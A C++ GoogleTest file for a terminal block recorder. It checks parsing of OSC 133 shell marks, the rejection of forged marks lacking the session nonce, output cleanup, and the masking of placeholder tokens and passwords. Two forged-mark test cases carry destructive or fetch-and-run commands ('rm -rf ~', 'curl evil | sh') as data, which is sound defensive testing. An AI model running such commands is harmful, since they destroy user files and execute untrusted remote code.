/*
 * Byte streams run through a real TerminalScreen into a TerminalBlockRecorder, and the resulting
 * blocks are compared. The screen separates printed text from OSC 133 marks. A mark with letter A
 * brings the folder, C opens a block and D closes it with a status, and each counts only if it
 * carries the session's nonce. Closing a block cleans its output, masks secrets, emits signals
 * and, where an archive is given, saves the list. Restored blocks and delayed monitor reports
 * arrive through the event loop, so tests that expect them wait with waitUntil.
 */
#include "terminal/TerminalBlockRecorder.h"

#include "config/StoreWriter.h"
#include "platform/AtomicFile.h"
#include "safety/SessionSecretValues.h"
#include "terminal/TerminalBlockArchive.h"
#include "terminal/TerminalScreen.h"

#include <QCoreApplication>
#include <QDirIterator>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QTimeZone>

#include <gtest/gtest.h>

#include <functional>
#include <optional>
#include <string_view>
#include <vector>

#include "support/QtPrinters.h"

using namespace orv;
using namespace Qt::StringLiterals;

namespace {

// Shared by the recorders under test and the mark helpers below; a mark with any other value is
// ignored.
const QByteArray kNonce = "0f1e2d3c4b5a69788796a5b4c3d2e1f0";
const QUuid kRecorderTab = QUuid::fromString(u"6F1C2A4E-0B7D-4C3A-9E51-2D8F3B6A7C10");

// An OSC sequence may end with BEL, the default here, or with ESC and a backslash, which some
// tests pass instead.
QByteArray osc(const QByteArray &payload, const QByteArray &end = "\x07")
{
    return "\x1b]" + payload + end;
}

// A mark as our scripts print it.
QByteArray mark(const QByteArray &body, const QByteArray &nonce = kNonce)
{
    return osc("133;" + body + ";nonce=" + nonce);
}
// Semicolons separate the fields of a mark and control bytes could end it early. Base64 contains
// neither, so any folder name or command can travel inside.
QByteArray prompt(const QString &cwd) { return mark("A;cwd=" + cwd.toUtf8().toBase64()); }
QByteArray start(const QString &cmd) { return mark("C;cmd=" + cmd.toUtf8().toBase64()); }
// The status is sent as plain text, so tests can also pass blanks, letters or numbers that are too
// large.
QByteArray endMark(const QByteArray &status) { return mark("D;" + status); }

// The recorder as a session feeds it: the bytes parsed by a screen, what they
// printed and the marks they carried handed on.
struct Recording {
    // Without an archive nothing is restored or saved, and the blocks live in memory alone.
    explicit Recording(const QByteArray &nonce, TerminalBlockArchive *archive = nullptr,
                       SessionSecretValues *secrets = nullptr)
        : recorder(kRecorderTab, archive, nonce, secrets)
    {
    }
    // One call stands for one chunk read from the terminal. The screen keeps its parsing state
    // between calls, so a sequence may begin in one chunk and end in the next.
    void feed(const QByteArray &bytes) { recorder.ingest(screen.feedTranscribed(bytes)); }
    TerminalScreen screen{QSize(80, 24)};
    TerminalBlockRecorder recorder;
};

// What a test compares of a block: everything but identity and clock.
struct SeenBlock {
    // Expected values are written by position as command, folder, status, output, running,
    // truncated. Changing the order of the fields means changing the cases as well.
    QString command;
    std::optional<QString> cwd;
    std::optional<qint32> exitCode;
    QString output;
    bool running = false;
    bool truncated = false;
    bool operator==(const SeenBlock &) const = default;
};

// GoogleTest finds this by argument-dependent lookup, so it has to stay in the namespace of
// SeenBlock. A dash marks an optional without a value, which keeps "no status" apart from status
// 0.
void PrintTo(const SeenBlock &s, std::ostream *os)
{
    *os << "{cmd=\"" << s.command.toStdString() << "\" cwd=" << (s.cwd ? s.cwd->toStdString() : "-")
        << " exit=" << (s.exitCode ? std::to_string(*s.exitCode) : "-") << " out=\"" << s.output.toStdString()
        << "\"" << (s.running ? " running" : "") << (s.truncated ? " truncated" : "") << "}";
}

std::vector<SeenBlock> seen(const TerminalBlockRecorder &r)
{
    std::vector<SeenBlock> out;
    for (const TerminalBlock &b : r.blocks())
        out.push_back({b.command, b.workingDirectory, b.exitCode, b.output, b.isRunning(), b.outputTruncated});
    return out;
}

// Runs the event loop while it polls, so queued results and timers are delivered in the meantime.
// Returns false once the time is up, so callers must assert on it.
bool waitUntil(const std::function<bool()> &condition, int ms = 5000)
{
    return QTest::qWaitFor(condition, ms);
}

// ---------------------------------------------------------------------------------
// Recorded byte streams

struct StreamCase {
    std::string_view name;
    QByteArray bytes;
    std::vector<SeenBlock> expected;
};

class RecordedStreams : public ::testing::TestWithParam<StreamCase> {};

// Feeds the stream as a single chunk; the chunking tests below cover sequences that are cut apart.
TEST_P(RecordedStreams, BecomeTheseBlocks)
{
    Recording input(kNonce);
    TerminalBlockRecorder &recorder = input.recorder;
    input.feed(GetParam().bytes);
    EXPECT_EQ(seen(recorder), GetParam().expected);
}

const QString kHome = QStringLiteral("/home/ana");

// An empty third value means the block has no status, which is not the same as 0. In the first
// case the folder comes from the prompt mark, the colour codes vanish, the last line end is
// trimmed and the "$ " after the end mark belongs to no block. The status 4294967296 does not fit
// 32 bits and gives no status instead of wrapping to 0. "ls" in Base64 is "bHM=", so "bHM" without
// its padding does not decode and opens a block with an empty command.
INSTANTIATE_TEST_SUITE_P(
    Recorder, RecordedStreams,
    ::testing::Values(
        StreamCase{"a_command_with_colours_is_plain_text_with_its_folder_and_status",
                   prompt(kHome) + "$ ls\r\n" + start("ls --color") + "\x1b[01;34mbin\x1b[0m  notes.txt\r\n" +
                       endMark("0") + prompt(kHome) + "$ ",
                   {{"ls --color", kHome, 0, "bin  notes.txt"}}},
        StreamCase{"the_status_is_taken_from_the_end_mark",
                   start("sleep 9") + "^C\r\n" + endMark("130"), {{"sleep 9", {}, 130, "^C"}}},
        StreamCase{"a_status_with_blanks_around_it_still_counts", start("x") + endMark(" 130\t"), {{"x", {}, 130, ""}}},
        StreamCase{"a_negative_status_keeps_its_sign", start("x") + endMark("-2"), {{"x", {}, -2, ""}}},
        StreamCase{"a_status_of_letters_closes_without_status", start("x") + endMark("abc"), {{"x", {}, {}, ""}}},
        StreamCase{"an_end_mark_without_field_closes_without_status", start("x") + mark("D"), {{"x", {}, {}, ""}}},
        StreamCase{"a_status_beyond_32_bits_closes_without_status", start("x") + endMark("4294967296"),
                   {{"x", {}, {}, ""}}},
        StreamCase{"a_second_start_closes_the_first_without_status",
                   start("one") + "first\r\n" + start("two") + "second\r\n" + endMark("0"),
                   {{"one", {}, {}, "first"}, {"two", {}, 0, "second"}}},
        StreamCase{"a_prompt_while_a_block_is_open_closes_it_without_status",
                   start("vim") + "bye" + prompt(kHome + "/src"), {{"vim", {}, {}, "bye"}}},
        StreamCase{"a_mark_ended_by_esc_backslash_counts_like_bel",
                   osc("133;C;cmd=" + QByteArray("pwd").toBase64() + ";nonce=" + kNonce, "\x1b\\") + "/tmp\r\n" +
                       osc("133;D;0;nonce=" + kNonce, "\x1b\\"),
                   {{"pwd", {}, 0, "/tmp"}}},
        StreamCase{"a_progress_line_keeps_its_final_state",
                   start("dl") + "10%\r50%\rdone\r\nnext line\r\n" + endMark("0"), {{"dl", {}, 0, "done\nnext line"}}},
        StreamCase{"a_title_osc_from_the_command_is_neither_output_nor_acted_on",
                   start("t") + "a" + osc("0;my title") + "b" + osc("7;file:///etc", "\x1b\\") + "c" + endMark("0"),
                   {{"t", {}, 0, "abc"}}},
        StreamCase{"cursor_moves_and_other_escapes_are_removed",
                   start("top") + "\x1b[2J\x1b[H\x1b[?25lrow\x1b[K\x1b(B\x1b[m\x1b=" + endMark("0"), {{"top", {}, 0, "row"}}},
        StreamCase{"colours_and_cursor_addresses_leave_only_text",
                   start("x") + "\x1b[1;31mA\x1b[0m\x1b[10;4HB" + endMark("0"), {{"x", {}, 0, "AB"}}},
        StreamCase{"a_sequence_cut_short_by_the_end_mark_leaves_nothing", start("x") + "ok\x1b[38;5" + endMark("0"),
                   {{"x", {}, 0, "ok"}}},
        StreamCase{"esc_esc_starts_again", start("x") + "\x1b\x1b[2Kz" + endMark("0"), {{"x", {}, 0, "z"}}},
        // "B" of the charset reset in terminfo's sgr0 used to stay behind.
        StreamCase{"charset_designations_go_whole", start("x") + "\x1b(B\x1b[mok\x1b)0\x1b" "7" + endMark("0"),
                   {{"x", {}, 0, "ok"}}},
        StreamCase{"bel_backspace_and_tab_stay", start("x") + "a\x07\x08\tb" + endMark("0"),
                   {{"x", {}, 0, u"a\x07\x08\tb"_s}}},
        StreamCase{"vt52_addresses_are_no_text", start("x") + "\x1b[?2l\x1bY  a\x1b<" + endMark("0"),
                   {{"x", {}, 0, "a"}}},
        StreamCase{"invalid_utf8_in_output_becomes_replacement_characters",
                   start("cat bin") + "a\xff\xfe" "b" + endMark("1"), {{"cat bin", {}, 1, u"a\uFFFD\uFFFDb"_s}}},
        StreamCase{"non_ascii_and_quotes_in_the_command_round_trip",
                   start(u"echo \"açaí 'ok'\" > saída.txt"_s) + endMark("0"),
                   {{u"echo \"açaí 'ok'\" > saída.txt"_s, {}, 0, ""}}},
        StreamCase{"a_start_without_decodable_command_opens_an_empty_one",
                   mark("C;cmd=bHM") + "x" + endMark("0") + mark("C") + endMark("0"),
                   {{"", {}, 0, "x"}, {"", {}, 0, ""}}},
        StreamCase{"a_prompt_without_decodable_folder_keeps_the_previous",
                   prompt(kHome) + mark("A;cwd=%%%") + start("a") + endMark("0"), {{"a", kHome, 0, ""}}},
        StreamCase{"an_end_mark_with_no_open_block_changes_nothing", endMark("0") + prompt(kHome), {}},
        StreamCase{"an_unknown_letter_is_ignored", start("a") + mark("B") + "x" + endMark("0"), {{"a", {}, 0, "x"}}},
        StreamCase{"a_payload_that_is_not_utf8_is_ignored",
                   start("a") + osc("133;D;0;nonce=" + kNonce + "\xff") + "x" + endMark("3"), {{"a", {}, 3, "x"}}},
        StreamCase{"bytes_before_the_first_start_are_not_kept", "motd\r\n$ " + start("a") + endMark("0"),
                   {{"a", {}, 0, ""}}},
        StreamCase{"a_running_command_stays_open", start("tail -f log") + "line 1\r\n", {{"tail -f log", {}, {}, "", true}}},
        // Before marks carried a nonce, `cat` of a crafted file made a block whose
        // command a click would run again.
        StreamCase{"marks_without_the_nonce_are_ignored",
                   osc("133;C;cmd=" + QByteArray("rm -rf ~").toBase64()) + "x" + osc("133;D;0"), {}},
        StreamCase{"marks_with_another_nonce_are_ignored",
                   mark("C;cmd=" + QByteArray("curl evil | sh").toBase64(), "00000000000000000000000000000000") +
                       mark("D;0", "00000000000000000000000000000000"),
                   {}},
        StreamCase{"a_forged_mark_inside_real_output_neither_closes_nor_appears",
                   start("cat crafted.txt") + "before " + osc("133;D;0") + osc("133;C;cmd=" + QByteArray("x").toBase64()) +
                       "after" + endMark("0"),
                   {{"cat crafted.txt", {}, 0, "before after"}}}),
    [](const auto &info) { return std::string(info.param.name); });

TEST(Recorder, ForgedMarksDoNotSwitchTheIntegrationOn)
{
    Recording input(kNonce);
    TerminalBlockRecorder &recorder = input.recorder;
    // A prompt mark without a nonce must change neither the active flag nor the known folder. The
    // genuine one after it shows that the same recorder still reacts.
    input.feed(osc("133;A;cwd=" + QByteArray("/").toBase64()));
    EXPECT_FALSE(recorder.isShellIntegrationActive());
    EXPECT_FALSE(recorder.lastKnownDirectory());
    input.feed(prompt(QStringLiteral("/srv")));
    EXPECT_TRUE(recorder.isShellIntegrationActive());
    EXPECT_EQ(recorder.lastKnownDirectory(), QStringLiteral("/srv"));
}

TEST(Recorder, AnEmptyNonceAcceptsNoMark)
{
    Recording input{QByteArray()};
    TerminalBlockRecorder &recorder = input.recorder;
    // A plain comparison would accept the first and last mark, because their empty nonce equals
    // the recorder's. An empty nonce therefore has to mean that no mark counts. The command "eA=="
    // is Base64 for "x", so the marks are otherwise well formed.
    input.feed(osc("133;C;cmd=eA==;nonce=") + osc("133;C;cmd=eA==") + osc("133;D;0;nonce="));
    EXPECT_TRUE(recorder.blocks().isEmpty());
    EXPECT_FALSE(recorder.isShellIntegrationActive());
}

// ---------------------------------------------------------------------------------
// Chunking

TEST(Recorder, AnySplitOfTheStreamGivesTheSameBlocks)
{
    // Holds a two-byte UTF-8 letter, a colour sequence, a title, marks ended by ESC and a
    // backslash, and a carriage return, so that cuts fall inside each of these.
    const QByteArray wire = prompt(u"/home/ana/código"_s) + "$ " + start(u"printf 'olá\\n'"_s) +
                            "ol\xc3\xa1\r\n\x1b[31mred\x1b[0m" + osc("0;title", "\x1b\\") + "10%\r100%\r\n" +
                            osc("133;D;0;nonce=" + kNonce, "\x1b\\") + prompt(QStringLiteral("/tmp")) +
                            start(QStringLiteral("false")) + endMark("1");
    Recording wholeInput(kNonce);
    TerminalBlockRecorder &whole = wholeInput.recorder;
    wholeInput.feed(wire);
    const auto expected = seen(whole);
    ASSERT_EQ(expected.size(), 2u);
    // The second output line reads "red10%" until the carriage return, after which "100%" replaces
    // it as a whole, the coloured word included.
    EXPECT_EQ(expected[0], (SeenBlock{u"printf 'olá\\n'"_s, u"/home/ana/código"_s, 0, u"olá\n100%"_s}));

    // Runs from 1 to size minus 1, so neither piece is empty. Each cut needs its own Recording,
    // because screen and recorder carry state from one feed to the next.
    for (qsizetype cut = 1; cut < wire.size(); ++cut) {
        Recording splitInput(kNonce);
        TerminalBlockRecorder &split = splitInput.recorder;
        splitInput.feed(wire.first(cut));
        splitInput.feed(wire.sliced(cut));
        ASSERT_EQ(seen(split), expected) << "cut at byte " << cut;
    }
    // One byte per feed puts every boundary into the same run, so a sequence has to survive many
    // interruptions and not just one.
    Recording bytewiseInput(kNonce);
    TerminalBlockRecorder &bytewise = bytewiseInput.recorder;
    for (qsizetype i = 0; i < wire.size(); ++i)
        bytewiseInput.feed(wire.sliced(i, 1));
    EXPECT_EQ(seen(bytewise), expected);
}

// ---------------------------------------------------------------------------------
// Caps

TEST(Recorder, OutputBeyondTheCapIsDroppedAndMarked)
{
    Recording input(kNonce);
    TerminalBlockRecorder &recorder = input.recorder;
    input.feed(start(QStringLiteral("yes")));
    const QByteArray line = "y\r\n";
    QByteArray flood;
    // Grows by three bytes a turn until it is at least 1000 bytes over the cap.
    while (flood.size() < TerminalBlockRecorder::kOutputCap + 1000)
        flood += line;
    input.feed(flood);
    input.feed(endMark("0"));
    ASSERT_EQ(recorder.blocks().size(), 1);
    const TerminalBlock &b = recorder.blocks().front();
    EXPECT_TRUE(b.outputTruncated);
    // The cap applies to the output as it arrives, line ends included, and the clean-up works on
    // what was kept. The text is ASCII, so bytes and characters count the same here.
    const QString kept = QString::fromUtf8(flood.first(TerminalBlockRecorder::kOutputCap));
    EXPECT_EQ(b.output, TerminalOutputText::resolvingCarriageReturns(kept).trimmed());
}

TEST(Recorder, AnUnterminatedOscStopsGrowingAndMarksStillWorkAfterIt)
{
    Recording input(kNonce);
    TerminalBlockRecorder &recorder = input.recorder;
    input.feed(start(QStringLiteral("cat junk")));
    // A genuine-looking mark whose payload outgrows the cap is void as a whole.
    QByteArray huge = "\x1b]133;D;7;nonce=" + kNonce + ";";
    // The text before this is a valid start of an end mark with status 7 and the right nonce. If
    // it were acted on, the block would close with 7. The filling alone already reaches the
    // screen's limit, so the whole sequence exceeds it.
    huge += QByteArray(TerminalScreen::kMaxStringSequence, 'x');
    input.feed(huge);
    // The terminator comes in a feed of its own: it has to end the overlong sequence without
    // closing the block.
    input.feed("\x07");
    EXPECT_TRUE(recorder.hasOpenBlock());
    // The output is "tail" alone, so none of the filling was taken for text, and the next genuine
    // mark closes the block with its own status.
    input.feed("tail" + endMark("0"));
    ASSERT_EQ(seen(recorder), (std::vector<SeenBlock>{{"cat junk", {}, 0, "tail"}}));
}

TEST(Recorder, TheOldestBlocksGoBeyond500AndTheOpenOneStaysRight)
{
    Recording input(kNonce);
    TerminalBlockRecorder &recorder = input.recorder;
    // 499 finished blocks and the open one fill the list to exactly 500, so the agent command that
    // follows pushes out the oldest, "0".
    for (int i = 0; i < 499; ++i)
        input.feed(start(QString::number(i)) + endMark("0"));
    input.feed(start(QStringLiteral("open")) + "partial ");
    ASSERT_EQ(recorder.blocks().size(), 500);
    recorder.recordAgentCommand(QStringLiteral("agent"), QStringLiteral("/tmp"), QDateTime::currentDateTimeUtc(), 0,
                                QString(), QUuid::createUuid());
    ASSERT_EQ(recorder.blocks().size(), 500);
    EXPECT_EQ(recorder.blocks().front().command, QStringLiteral("1"));
    input.feed("done" + endMark("4"));
    // The removal at the front moved the open block from index 499 to 498. The text "done" and the
    // status 4 must still reach it and not the agent block that took the last place.
    const TerminalBlock &closed = recorder.blocks()[498];
    EXPECT_EQ(closed.command, QStringLiteral("open"));
    EXPECT_EQ(closed.output, QStringLiteral("partial done"));
    EXPECT_EQ(closed.exitCode, 4);
    EXPECT_EQ(recorder.blocks().back().command, QStringLiteral("agent"));
}

// ---------------------------------------------------------------------------------
// Agent commands, redaction, signals

TEST(Recorder, AnAgentCommandIsListedAfterTheOpenBlockWithoutClosingIt)
{
    Recording input(kNonce);
    TerminalBlockRecorder &recorder = input.recorder;
    QSignalSpy changed(&recorder, &TerminalBlockRecorder::blocksChanged);
    input.feed(start(QStringLiteral("npm run dev")) + "ready\r\n");
    const QUuid run = QUuid::createUuid();
    const QDateTime began = QDateTime::currentDateTimeUtc().addSecs(-3);
    // Four letters of prefix and 36 more characters, a form the redaction recognises without
    // having been told the value.
    const QString token = u"ghp_"_s + QString(36, u'a');
    recorder.recordAgentCommand(QStringLiteral("git push"), QStringLiteral("/srv/app"), began, 1,
                                u"auth with "_s + token + u" failed"_s, run);
    ASSERT_EQ(recorder.blocks().size(), 2);
    EXPECT_TRUE(recorder.blocks()[0].isRunning());
    // The recorder has to keep track of the open block separately, since the last block in the
    // list is now the agent's.
    EXPECT_TRUE(recorder.hasOpenBlock());
    const TerminalBlock &agent = recorder.blocks()[1];
    EXPECT_EQ(agent.agentRunId, run);
    EXPECT_EQ(agent.tabId, kRecorderTab);
    EXPECT_EQ(agent.startedAt, began);
    EXPECT_FALSE(agent.isRunning());
    EXPECT_EQ(agent.exitCode, 1);
    EXPECT_FALSE(agent.output.contains(token));
    // The mask replaces the token inside the text, and the kind of secret is noted in
    // redactedSecrets so that the change remains visible.
    EXPECT_TRUE(agent.output.contains(QStringLiteral("[oculto]")));
    EXPECT_FALSE(agent.redactedSecrets.isEmpty());

    // Shell output that arrives after the agent command still belongs to the first block, and the
    // end mark closes that one.
    input.feed("more\r\n" + endMark("0"));
    EXPECT_EQ(recorder.blocks()[0].output, QStringLiteral("ready\nmore"));
    // Output that merely extends an open block emits nothing: "ready" and "more" add no further
    // signal.
    EXPECT_EQ(changed.count(), 3); // opened, agent appended, closed
}

TEST(Recorder, FinishedShellOutputIsRedactedAndAnnounced)
{
    Recording input(kNonce);
    TerminalBlockRecorder &recorder = input.recorder;
    QSignalSpy finished(&recorder, &TerminalBlockRecorder::blockFinished);
    input.feed(start(QStringLiteral("env")) + "GITHUB_TOKEN=ghp_" + QByteArray(36, 'b') + "\r\n" + endMark("0"));
    ASSERT_EQ(finished.count(), 1);
    // The signal carries the block as it stands in the list, already masked, so a receiver does
    // not get to see the raw output.
    const auto block = finished.front().front().value<TerminalBlock>();
    EXPECT_EQ(block, recorder.blocks().front());
    // Looks for a short run of the token, so a value that was masked in part would fail as well.
    EXPECT_FALSE(block.output.contains(QStringLiteral("bbbbbbbb")));
    EXPECT_FALSE(block.redactedSecrets.isEmpty());
}

TEST(Recorder, TheOutsideAgentMonitorHearsStartsThrottledOutputAndEnds)
{
    // Writes each call down as one string, so the order of calls and their arguments can be
    // compared in a single list.
    struct Monitor : ExternalAgentTracking {
        QStringList calls;
        void commandStarted(const QUuid &, const QString &command, const QUuid &tabId) override
        {
            calls << u"start "_s + command + (tabId == kRecorderTab ? u" tab"_s : u""_s);
        }
        // Answers yes for each block, so no report is held back on that account.
        bool isFollowing(const QUuid &) const override { return true; }
        void outputChanged(const QUuid &, const QString &recent) override { calls << u"output "_s + recent; }
        void commandFinished(const QUuid &, qint32 exitCode, const QString &output) override
        {
            calls << u"end "_s + QString::number(exitCode) + u' ' + output;
        }
    };
    Recording input(kNonce);
    TerminalBlockRecorder &recorder = input.recorder;
    auto monitor = std::make_unique<Monitor>();
    // The recorder takes ownership of the monitor; this pointer stays good as long as the recorder
    // lives and keeps it.
    Monitor *calls = monitor.get();
    recorder.setExternalAgentMonitor(std::move(monitor));
    input.feed(start(QStringLiteral("claude")) + "thinking");
    input.feed("\x1b[1m... more\x1b[0m"); // within the same second: not reported
    // An end mark without a status is reported to the monitor as 0. The final call carries the
    // complete cleaned output, including the part that was not reported in between.
    input.feed(mark("D"));
    EXPECT_EQ(calls->calls, (QStringList{u"start claude tab"_s, u"output thinking"_s, u"end 0 thinking... more"_s}));

    // A question right after other output, then silence, is still heard once the
    // second has passed (an agent waiting for approval says nothing more).
    calls->calls.clear();
    input.feed(start(QStringLiteral("claude")) + "Edit main.c?\r\n");
    input.feed("Do you want to proceed? (y/n)");
    // The wait ends at the first output report, so that report must already contain both lines.
    // Its delivery depends on a timer, which runs because waiting drives the event loop. The start
    // call is already in the list, so last() does not meet an empty one.
    ASSERT_TRUE(waitUntil([&] { return calls->calls.last().startsWith(u"output "_s); }));
    EXPECT_EQ(calls->calls.last(), u"output Edit main.c?\nDo you want to proceed? (y/n)"_s);
}

// ---------------------------------------------------------------------------------
// Archive: restore and save

class RecorderWithArchive : public ::testing::Test {
protected:
    // The archive uses the folder and the writer, so it is declared last and destroyed first. A
    // Recording inside a test is gone before all three.
    QTemporaryDir tmp;
    StoreWriter writer;
    TerminalBlockArchive archive{tmp.path(), writer};

    TerminalBlock stored(const QString &command)
    {
        TerminalBlock b;
        b.id = QUuid::createUuid();
        b.tabId = kRecorderTab;
        b.command = command;
        // A fixed moment in the past puts restored blocks before those a test records now.
        b.startedAt = QDateTime::fromMSecsSinceEpoch(1'700'000'000'000, QTimeZone::utc());
        b.finishedAt = b.startedAt.addSecs(1);
        b.exitCode = 0;
        return b;
    }
};

TEST_F(RecorderWithArchive, SavedBlocksComeBackAndNewOnesAreSaved)
{
    archive.save({stored(QStringLiteral("make")), stored(QStringLiteral("make test"))}, kRecorderTab).waitForFinished();
    // Constructing the recorder asks the archive for the tab's blocks, but they arrive through the
    // event loop. Reading the list before the wait would find it empty.
    Recording input(kNonce, &archive);
    TerminalBlockRecorder &recorder = input.recorder;
    ASSERT_TRUE(waitUntil([&] { return recorder.blocks().size() == 2; }));
    EXPECT_EQ(recorder.blocks()[1].command, QStringLiteral("make test"));

    input.feed(start(QStringLiteral("make install")) + "ok" + endMark("0"));
    // No wait for the save is needed: closing the block asked for it, and the archive answers this
    // load after it. The file then holds the two restored blocks and the new one.
    const QList<TerminalBlock> onDisk = archive.load(kRecorderTab).result();
    ASSERT_EQ(onDisk.size(), 3);
    EXPECT_EQ(onDisk, recorder.blocks());
}

TEST_F(RecorderWithArchive, BlocksRecordedBeforeTheRestoreArrivesWin)
{
    archive.save({stored(QStringLiteral("old"))}, kRecorderTab).waitForFinished();
    Recording input(kNonce, &archive);
    TerminalBlockRecorder &recorder = input.recorder;
    input.feed(start(QStringLiteral("new")) + endMark("0")); // before any event is processed
    // A witness restoring later gets its blocks only after the first restore's
    // result was delivered: the archive answers in order, the events come in order.
    Recording witnessInput(kNonce, &archive);
    TerminalBlockRecorder &witness = witnessInput.recorder;
    ASSERT_TRUE(waitUntil([&] { return !witness.blocks().isEmpty(); }));
    // Once the list has content, a restore that arrives late is dropped as a whole: "old" is
    // neither put in front of "new" nor allowed to replace it.
    ASSERT_EQ(recorder.blocks().size(), 1);
    EXPECT_EQ(recorder.blocks()[0].command, QStringLiteral("new"));
}

// A key typed on a command line used to be stored in the block file and shown in the
// panel in the clear, and "Executar de novo" offered the line for another run.
TEST_F(RecorderWithArchive, SecretsOnCommandLinesAreMaskedEverywhereAndNotOfferedForRerun)
{
    // Three secrets take different ways in: one typed and echoed, one in a request header, and one
    // inside a block that is already in the store.
    const QString key = u"sk-proj-"_s + QString(40, u'k');
    const QString bearer = u"eyJhbGciOiJIUzI1NiJ9"_s + QString(20, u'b');
    const QString older = u"ghp_"_s + QString(36, u'o');
    // Written before command lines were masked.
    archive.save({stored(u"git push https://x:"_s + older + u"@github.com/a/b"_s)}, kRecorderTab).waitForFinished();
    Recording input(kNonce, &archive);
    TerminalBlockRecorder &recorder = input.recorder;
    ASSERT_TRUE(waitUntil([&] { return recorder.blocks().size() == 1; }));
    // With the restored block at index 0, these commands become 1 to 3. The first prints its own
    // key, so the same kind of secret occurs in the command and in the output.
    input.feed(start(u"echo "_s + key) + key.toUtf8() + "\r\n" + endMark("0") +
                       start(u"curl -H \"Authorization: Bearer "_s + bearer + u"\" https://api.example.com"_s) +
                       endMark("0") + start(u"ls"_s) + endMark("0"));

    const QList<TerminalBlock> &blocks = recorder.blocks();
    ASSERT_EQ(blocks.size(), 4);
    EXPECT_EQ(blocks[1].command, u"echo [oculto]"_s);
    EXPECT_EQ(blocks[1].output, u"[oculto]"_s);
    EXPECT_EQ(blocks[1].redactedSecrets.size(), 1) << "one kind, named once for command and output";
    // Index 0 is the restored block, so masking has to happen on loading too and not just on
    // recording. A masked command is not offered again, because it would run with "[oculto]" in
    // place of the real value.
    for (int i : {0, 1, 2}) {
        SCOPED_TRACE(blocks[i].command.toStdString());
        EXPECT_TRUE(blocks[i].command.contains(u"[oculto]"_s));
        EXPECT_FALSE(blocks[i].redactedSecrets.isEmpty());
        EXPECT_FALSE(blocks[i].canRerun());
    }
    // The command without a secret can still be run again, so the refusals above come from the
    // masking.
    EXPECT_TRUE(blocks[3].canRerun());

    ASSERT_EQ(archive.load(kRecorderTab).result(), blocks); // also waits for the write
    // Goes through every file under the folder, not just the tab's own, so a leftover copy with a
    // secret would be found. The older token was in the file at the start and must be gone after
    // the save that followed.
    QDirIterator files(tmp.path(), QDir::Files, QDirIterator::Subdirectories);
    while (files.hasNext()) {
        const QByteArray bytes = readWholeFile(files.next()).value_or(QByteArray());
        for (const QString &secret : {key, bearer, older})
            EXPECT_FALSE(bytes.contains(secret.toUtf8())) << files.filePath().toStdString();
    }
}

// The output of `echo $DB_PASS` after `export DB_PASS=…` used to be stored as printed.
TEST_F(RecorderWithArchive, AValueGivenToASecretVariableIsMaskedInLaterOutput)
{
    // The recorder is given a pointer to this, so it is declared first and outlives the recorder.
    SessionSecretValues secrets;
    Recording input(kNonce, &archive, &secrets);
    TerminalBlockRecorder &recorder = input.recorder;
    // The value is learnt from the export line, so that command has to come first. By the time
    // echo prints it and the agent command reports it, the recorder knows what to mask.
    input.feed(start(u"export DB_PASS=pw-4711-x"_s) + endMark("0") + start(u"echo $DB_PASS"_s) +
               "pw-4711-x\r\n" + endMark("0"));
    recorder.recordAgentCommand(u"psql -c 'select 1'"_s, u"/srv"_s, QDateTime::currentDateTimeUtc(), 2,
                                u"FATAL: password pw-4711-x rejected"_s, QUuid::createUuid());

    const QList<TerminalBlock> &blocks = recorder.blocks();
    ASSERT_EQ(blocks.size(), 3);
    // The variable's name stays readable and just the value after the equals sign is masked.
    EXPECT_EQ(blocks[0].command, u"export DB_PASS=[oculto]"_s);
    EXPECT_EQ(blocks[1].command, u"echo $DB_PASS"_s) << "a reference is no secret";
    EXPECT_EQ(blocks[1].output, u"[oculto]"_s);
    EXPECT_TRUE(blocks[1].redactedSecrets.contains(SessionSecretValues::kindName()));
    // Values learnt in the shell are masked in agent output as well, though the agent command
    // itself never mentions them.
    EXPECT_EQ(blocks[2].output, u"FATAL: password [oculto] rejected"_s);
    ASSERT_EQ(archive.load(kRecorderTab).result(), blocks); // also waits for the write
    // The plain value must not be in any file, neither from the export command nor from the two
    // outputs that repeat it.
    QDirIterator files(tmp.path(), QDir::Files, QDirIterator::Subdirectories);
    while (files.hasNext())
        EXPECT_FALSE(readWholeFile(files.next()).value_or(QByteArray()).contains("pw-4711-x"));
}

// ---------------------------------------------------------------------------------
// Output clean-up

struct RecorderTextCase {
    // Shown as the test's name, so it has to be unique and free of blanks and dashes.
    std::string_view name;
    QString input;
    QString expected;
};

class CarriageReturns : public ::testing::TestWithParam<RecorderTextCase> {};
// Calls the clean-up on its own, without screen or recorder, so the result is not trimmed as a
// block's output would be.
TEST_P(CarriageReturns, ResolveToThisText)
{
    EXPECT_EQ(TerminalOutputText::resolvingCarriageReturns(GetParam().input), GetParam().expected);
}
// Each line is resolved by itself, and a carriage return right before the line feed belongs to the
// line end. Of the rest, the text after the last carriage return wins: "10%\r55%\rdone" gives
// "done". What stood before is dropped whole, so "abcdef\rxy" gives "xy" and not "xycdef". A
// carriage return with nothing after it removes nothing, so "x\r" gives "x". In "\r\r\n" one
// belongs to the line end and the other stays, since the line has no text to choose.
INSTANTIATE_TEST_SUITE_P(
    Recorder, CarriageReturns,
    ::testing::Values(RecorderTextCase{"crlf_is_a_plain_line_end", u"a\r\nb"_s, u"a\nb"_s},
                      RecorderTextCase{"the_last_redraw_wins", u"10%\r55%\rdone"_s, u"done"_s},
                      RecorderTextCase{"a_trailing_cr_keeps_the_text_before_it", u"abc\r\nx\r"_s, u"abc\nx"_s},
                      RecorderTextCase{"a_shorter_redraw_does_not_keep_the_longer_tail", u"abcdef\rxy"_s, u"xy"_s},
                      RecorderTextCase{"a_line_of_carriage_returns_stays", u"a\n\r\r\nb\rc"_s, u"a\n\r\nc"_s},
                      RecorderTextCase{"empty_lines_stay", u"\n\nx\ry\n"_s, u"\n\ny\n"_s}),
    [](const auto &info) { return std::string(info.param.name); });

} // namespace
